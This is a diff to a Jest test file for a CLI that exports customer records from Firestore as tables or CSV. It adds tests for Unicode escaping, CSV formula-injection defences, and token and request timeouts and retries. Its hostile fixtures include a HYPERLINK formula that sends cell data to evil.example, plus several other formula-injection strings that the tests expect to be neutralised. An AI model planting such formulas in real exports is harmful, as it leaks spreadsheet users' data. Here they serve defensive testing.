@@ -5,7 +5,7 @@ import { spawn, spawnSync } from 'node:child_process';
 import fs from 'node:fs';
 import net from 'node:net';
 import path from 'node:path';
-import { HEAP_BYTES_PER_DOCUMENT, measureListingHeap } from './clientes_heap';
+import { HEAP_BYTES_PER_DOCUMENT, measureListingHeap, typicalDoc } from './clientes_heap';
 import { csvCell, visible } from './clientes_print';
 import {
   type CloudDoc,
@@ -39,10 +39,16 @@ const HOSTILE = {
   numero: '+5511987654321',
   nome: 'Ana\u202eoãJ',
   email: '=HYPERLINK("https://evil.example/?"&A1,"ver")',
+  // A mark that would join what comes before the cell, a line separator, a blank letter.
+  pais: '\u0301Brasil\u2028\u3164',
+  // A formula behind a blank.
+  moeda: ' =SUM(A1:A9)',
   pin: PIN,
 };
-// Raw control and format characters; the line ends of the output itself aside.
-const RAW_UNSAFE = /[\u0000-\u0009\u000b-\u000c\u000e-\u001f\u007f-\u009f]|\p{Cf}/u;
+// Raw control and format characters, line and paragraph separators, blank-looking letters, a
+// combining mark at a cell's start; the line ends of the output itself aside.
+const RAW_UNSAFE =
+  /[\u0000-\u0009\u000b-\u000c\u000e-\u001f\u007f-\u009f\u115f\u1160\u2800\u3164\uffa0]|\p{Cf}|\p{Zl}|\p{Zp}|(^|[ ,"|])\p{M}/mu;
 
 jest.setTimeout(60_000);
 afterAll(removeTempDirs);
@@ -107,8 +113,22 @@ describe('texts as they are printed', () => {
     ['a tag character beyond the BMP', 'A\u{e0041}', 'A\\u{e0041}'],
     ['line breaks and tabs, by name', 'a\nb\r\tc', 'a\\nb\\r\\tc'],
     ['accents, an emoji and a plus as they are', 'João Ñandú 😀 +55', 'João Ñandú 😀 +55'],
+    ['the line and paragraph separators', 'a\u2028b\u2029c', 'a\\u2028b\\u2029c'],
+    [
+      'letters that draw as blanks',
+      '\u3164|\u115f|\u1160|\uffa0|\u2800',
+      '\\u3164|\\u115f|\\u1160|\\uffa0|\\u2800',
+    ],
+    ['combining marks at the start', '\u0301\u0308Ana', '\\u0301\\u0308Ana'],
+    ['a combining mark on its letter, as it is', 'Jose\u0301 n\u0303', 'Jose\u0301 n\u0303'],
+    [
+      'Hangul, a Braille dot and blanks between words, as they are',
+      '한글 \u2801 a\u00a0b\u3000c',
+      '한글 \u2801 a\u00a0b\u3000c',
+    ],
   ])('%s', (_, text, shown) => {
-    expect(visible(text)).toBe(shown);
+    // Byte for byte: the escapes are ASCII, everything else is the text's own UTF-8.
+    expect(Buffer.from(visible(text))).toEqual(Buffer.from(shown));
   });
 
   test.each([
@@ -121,8 +141,20 @@ describe('texts as they are printed', () => {
     ['a=b;=c', '"a=b;=c"'],
     ['Silva, "Zé"', '"Silva, ""Zé"""'],
     ['', '""'],
+    [' =1+1', `"' =1+1"`],
+    ['\u00a0\u3000@SUM(A1)', `"'\u00a0\u3000@SUM(A1)"`],
+    ['\n-1', `"'\\n-1"`],
+    ['\u2028=1', `"'\\u2028=1"`],
+    ['＝1+1', `"'＝1+1"`],
+    ['＋5511987654321', `"'＋5511987654321"`],
+    ['－1', `"'－1"`],
+    ['＠SUM(A1)', `"'＠SUM(A1)"`],
+    ['  a=1', '"  a=1"'],
+    ['a＋1', '"a＋1"'],
+    ['\u0301=1', '"\\u0301=1"'],
+    ['   ', '"   "'],
   ])('the CSV cell of %j', (text, cell) => {
-    expect(csvCell(text)).toBe(cell);
+    expect(Buffer.from(csvCell(text))).toEqual(Buffer.from(cell));
   });
 });
 
@@ -256,17 +288,34 @@ describe('from Cloud Firestore', () => {
     };
   });
   afterAll(() => standIn.close());
+  afterEach(() => standIn.resetFaults());
 
   // The command's run and the requests the stand-in saw meanwhile.
   async function runSeen(args: string[], env: Env = {}) {
     const before = standIn.requests.length;
+    const started = Date.now();
     const result = await run(args, { ...cloudEnv, ...env });
+    const seconds = (Date.now() - started) / 1000;
     const seen = standIn.requests.slice(before);
     // Neither the key nor a token is ever shown, whatever happened.
     for (const secret of [account.privateKey.split('\n')[1], localToken, ...standIn.issued]) {
       expect(result.stdout + result.stderr).not.toContain(secret);
     }
-    return { ...result, seen, lists: seen.filter((r) => r.path.includes('/documents/')) };
+    // Only the command's own lines: no library warning, hint or stack trace.
+    if (result.code !== 2) {
+      for (const line of result.stderr.split('\n').slice(0, -1))
+        expect(line).toMatch(/^clientes: /);
+    }
+    expect(result.stderr).not.toMatch(
+      /\b[A-Z]\w*Error: |(^|: )Error: |^\s+at \S|is not a function|\(node:\d+\)/m,
+    );
+    return {
+      ...result,
+      seconds,
+      seen,
+      tokens: seen.filter((r) => r.path === '/token'),
+      lists: seen.filter((r) => r.path.includes('/documents/')),
+    };
   }
   const bearerOfIssued = (r: SeenRequest) =>
     standIn.issued.map((t) => `Bearer ${t}`).includes(r.authorization ?? '');
@@ -307,8 +356,8 @@ describe('from Cloud Firestore', () => {
         "'+5511987654321",
         'Ana\\u202eoãJ',
         `'=HYPERLINK(""https://evil.example/?""&A1,""ver"")`,
-        CLIENTE.pais,
-        CLIENTE.moeda,
+        '\\u0301Brasil\\u2028\\u3164',
+        "' =SUM(A1:A9)",
         PIN,
       ]
         .map((cell) => `"${cell}"`)
@@ -355,12 +404,33 @@ describe('from Cloud Firestore', () => {
     });
     expect(code).toBe(1);
     expect(stdout).toBe('');
-    expect(lastLine(stderr)).toBe(
+    // The whole of stderr: no warning of the library's search goes with it.
+    expect(stderr).toBe(
       'clientes: no Google Cloud credentials found. Run `gcloud auth application-default login`, ' +
-        'or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.',
+        'or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.\n',
     );
     // The search for credentials asked the stand-in, not a metadata server out there.
     expect(seen.map((r) => r.path)).toEqual(['/computeMetadata/v1/instance']);
+  });
+
+  test('no credentials, and a metadata address that cuts the line: still one line', async () => {
+    // What the library warns about: an answer it did not expect from its probe.
+    const cutter = net.createServer((socket) => socket.destroy());
+    await new Promise<void>((resolve) => cutter.listen(0, '127.0.0.1', resolve));
+    try {
+      const { code, stdout, stderr } = await runSeen(['--project', 'trelvo-prod'], {
+        GOOGLE_APPLICATION_CREDENTIALS: undefined,
+        GCE_METADATA_HOST: `127.0.0.1:${(cutter.address() as net.AddressInfo).port}`,
+      });
+      expect(code).toBe(1);
+      expect(stdout).toBe('');
+      expect(stderr).toBe(
+        'clientes: no Google Cloud credentials found. Run `gcloud auth application-default ' +
+          'login`, or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.\n',
+      );
+    } finally {
+      await new Promise((resolve) => cutter.close(resolve));
+    }
   });
 
   test.each<[string, string[], () => Env | Promise<Env>, string | RegExp]>([
@@ -448,6 +518,127 @@ describe('from Cloud Firestore', () => {
     );
   });
 
+  test('a token endpoint that stops answering: each try ends at --token-timeout', async () => {
+    standIn.failToken(['hang', 'hang']);
+    const { code, stdout, stderr, tokens } = await runSeen([
+      '--project',
+      'trelvo-prod',
+      '--token-timeout',
+      '1',
+    ]);
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
+    expect(tokens).toHaveLength(3);
+    expect(stderr).toMatch(
+      /the access token from http:\/\/127\.0\.0\.1:\d+\/token failed \(no answer within 1 s\), trying again in [\d.]+ s \(try 3 of 5\)/,
+    );
+  });
+
+  test("the token endpoint's 5xx, 429 and a cut connection are retried, each try once", async () => {
+    standIn.failToken(['drop', 500, 503, 429]);
+    const { code, stdout, stderr, tokens } = await runSeen(['--project', 'trelvo-prod', '--csv']);
+    expect(code).toBe(0);
+    expect(stdout.split('\r\n')).toHaveLength(1 + DOCS.length + 1);
+    // Four failures and the answer: the auth library adds no tries of its own.
+    expect(tokens).toHaveLength(5);
+    for (const [reason, next] of [
+      ['500 Internal Server Error: internal_failure: Backend Error', 3],
+      ['503 Service Unavailable', 4],
+      ['429 Too Many Requests: rate_limit_exceeded', 5],
+    ]) {
+      expect(stderr).toContain(`/token failed (${reason}), trying again in`);
+      expect(stderr).toMatch(
+        new RegExp(`\\(${reason}\\), trying again in [\\d.]+ s \\(try ${next} of 5\\)`),
+      );
+    }
+    // As the endpoint asked.
+    expect(stderr).toContain('(429 Too Many Requests: rate_limit_exceeded), trying again in 1.0 s');
+  });
+
+  test.each<[string, ('hang' | 500 | 503)[], string[], string]>([
+    ['never answers', Array(5).fill('hang'), ['--token-timeout', '0.3'], 'no answer within 0.3 s'],
+    [
+      'answers a JSON 500',
+      Array(5).fill(500),
+      [],
+      '500 Internal Server Error: internal_failure: Backend Error',
+    ],
+    ["answers a proxy's HTML 503", Array(5).fill(503), [], '503 Service Unavailable'],
+  ])('a token endpoint that %s five times: one line, in words', async (_, faults, args, why) => {
+    standIn.failToken(faults);
+    const run = await runSeen(['--project', 'trelvo-prod', ...args]);
+    expect(run.code).toBe(1);
+    expect(run.stdout).toBe('');
+    expect(run.tokens).toHaveLength(5);
+    expect(run.lists).toHaveLength(0);
+    expect(lastLine(run.stderr)).toMatch(
+      new RegExp(
+        '^clientes: cannot read from Cloud Firestore at http://127\\.0\\.0\\.1:\\d+: the access ' +
+          `token from http://127\\.0\\.0\\.1:\\d+/token failed 5 times \\(${why.replace(/\./g, '\\.')}\\); ` +
+          '0 documents had been read\\. Nothing was printed\\. Check the network and try again\\.$',
+      ),
+    );
+  });
+
+  test('a page that never answers: each try ends at --request-timeout', async () => {
+    standIn.failPage(2, ['hang']);
+    const { code, stdout, stderr, lists } = await runSeen([
+      '--project',
+      'trelvo-prod',
+      '--request-timeout=1',
+    ]);
+    expect(code).toBe(0);
+    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
+    expect(lists).toHaveLength(4);
+    expect(stderr).toMatch(
+      /clientes: page 2 failed \(no answer within 1 s\), trying again in [\d.]+ s \(try 2 of 5\)\n/,
+    );
+  });
+
+  test.each<[string, () => void, () => Env, RegExp]>([
+    [
+      'the token endpoint',
+      () => standIn.failToken(['hang']),
+      () => ({}),
+      /^clientes: cannot read from Cloud Firestore at \S+: no end within the run's 2 s \(--total-timeout\), while waiting for the access token from \S+\/token for page 1; 0 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
+    ],
+    [
+      'a page',
+      () => standIn.failPage(2, ['hang']),
+      () => ({}),
+      /^clientes: cannot read from Cloud Firestore at \S+: no end within the run's 2 s \(--total-timeout\), while waiting for page 2; 3 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
+    ],
+    [
+      "the local server's page",
+      () => standIn.failPage(1, ['hang']),
+      () => ({ FIRESTORE_EMULATOR_HOST: new URL(standIn.url).host }),
+      /^clientes: cannot read from the Firestore server at \S+: no end within the run's 2 s \(--total-timeout\), while waiting for page 1; 0 documents had been read\. Nothing was printed\. Is `npm run firestore` running\? Or read the file with --data FILE\.$/,
+    ],
+  ])('%s that never answers ends the run at --total-timeout', async (_, fault, env, line) => {
+    fault();
+    // The token's 30 s and the page's 60 s are far off; the run's 2 s come first.
+    const run = await runSeen(['--project', 'trelvo-prod', '--total-timeout', '2'], env());
+    expect(run.code).toBe(1);
+    expect(run.stdout).toBe('');
+    expect(lastLine(run.stderr)).toMatch(line);
+    expect(run.seconds).toBeLessThan(20);
+  });
+
+  test.each([
+    ['--total-timeout', '0'],
+    ['--request-timeout', 'abc'],
+    ['--token-timeout', '-1'],
+    ['--total-timeout', ''],
+  ])('%s %j is refused before anything is asked', async (flag, value) => {
+    const { code, stdout, stderr, seen } = await runSeen(['--project', 'trelvo-prod', flag, value]);
+    expect(code).toBe(2);
+    expect(stdout).toBe('');
+    expect(stderr.split('\n')[0]).toBe(
+      `clientes: ${flag} needs a number of seconds above 0, got "${value}"`,
+    );
+    expect(seen).toEqual([]);
+  });
+
   test('the local server gets its owner token, never a Google token', async () => {
     // An emulator host means the local server, even with a cloud project and a key file set.
     const { code, stdout, seen } = await runSeen([], {
@@ -473,6 +664,108 @@ describe('from Cloud Firestore', () => {
     );
     expect(seen.length).toBeGreaterThan(0);
     expect(seen.every((r) => r.authorization === `Bearer ${localToken}`)).toBe(true);
+  });
+});
+
+describe('a reader that closes after one line', () => {
+  const COUNT = 20_000;
+  const dir = tempDir();
+  const dataFile = path.join(dir, 'big.sqlite');
+  const account = makeServiceAccount();
+  let server: FirestoreServer;
+  let standIn: StandIn;
+  let cloudEnv: Env;
+
+  beforeAll(async () => {
+    server = await startTestServer(dataFile);
+    for (let i = 0; i < COUNT; i += 500) {
+      const writes = Array.from({ length: 500 }, (_, k) =>
+        clienteWrite(typicalDoc(i + k).id, typicalDoc(i + k).fields),
+      );
+      expect((await commit(server, writes, owner(server))).status).toBe(200);
+    }
+    standIn = await startCloudStandIn({
+      account,
+      maxPageSize: 1000,
+      projects: { 'trelvo-prod': { documents: { count: COUNT, make: typicalDoc } } },
+    });
+    cloudEnv = {
+      GOOGLE_APPLICATION_CREDENTIALS: writeKeyFile(
+        path.join(dir, 'key.json'),
+        account,
+        standIn.tokenUrl,
+      ),
+      CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: standIn.url,
+    };
+  }, 120_000);
+  afterAll(async () => {
+    await server.close();
+    await standIn.close();
+  });
+
+  // `command | head -1` in bash with pipefail, as a daily job's script would run it: a real pipe,
+  // whose reader goes once it has its line.
+  async function throughHead(command: string[], env: Env) {
+    const childEnv: Env = { ...CLEAN_ENV, ...env, ERR_FILE: path.join(dir, 'stderr') };
+    const child = spawn(
+      'bash',
+      ['-c', 'set -o pipefail; "$@" 2>"$ERR_FILE" | head -1', 'bash', ...command],
+      {
+        cwd: ROOT,
+        env: childEnv as NodeJS.ProcessEnv,
+        stdio: ['ignore', 'pipe', 'inherit'],
+      },
+    );
+    let stdout = '';
+    child.stdout.on('data', (c: Buffer) => (stdout += c.toString()));
+    const code = await new Promise<number | null>((resolve) => child.on('close', resolve));
+    return { code, stdout, stderr: fs.readFileSync(path.join(dir, 'stderr'), 'utf8') };
+  }
+  const clientes = (...args: string[]) => [
+    process.execPath,
+    '--require',
+    GUARD,
+    '--import',
+    'tsx',
+    'firestore-server/clientes.ts',
+    ...args,
+  ];
+  const CSV_HEADER =
+    '"id","createTime","numeroIndicador","numero","nome","email","pais","moeda","pin"\r\n';
+  // What a run says on stderr when all goes well: where it reads, how far it got.
+  const NOTES = /^(clientes: reading \S+ from .*|clientes: \d+ documents read)$/;
+
+  test.each<[string, () => string[], () => Env, string]>([
+    ['the file, CSV', () => clientes('--data', dataFile, '--csv'), () => ({}), CSV_HEADER],
+    [
+      'the local server, a table',
+      () => clientes(),
+      () => ({
+        FIRESTORE_HOST: '127.0.0.1',
+        FIRESTORE_PORT: String(server.port),
+        FIRESTORE_DATA: dataFile,
+      }),
+      'id',
+    ],
+    [
+      'Cloud Firestore, CSV',
+      () => clientes('--project', 'trelvo-prod', '--csv'),
+      () => cloudEnv,
+      CSV_HEADER,
+    ],
+    [
+      'npm run -s clientes, the file',
+      () => ['npm', 'run', '-s', 'clientes', '--', '--data', dataFile, '--csv'],
+      () => ({}),
+      CSV_HEADER,
+    ],
+  ])('%s: status 141, as head gives, and nothing said', async (_, command, env, first) => {
+    const { code, stdout, stderr } = await throughHead(command(), env());
+    expect(code).toBe(141);
+    expect(stdout.startsWith(first)).toBe(true);
+    expect(stdout.split('\n')).toHaveLength(2);
+    for (const line of stderr.split('\n').slice(0, -1)) expect(line).toMatch(NOTES);
+    if (command().includes('--data')) expect(stderr).toBe('');
   });
 });
 
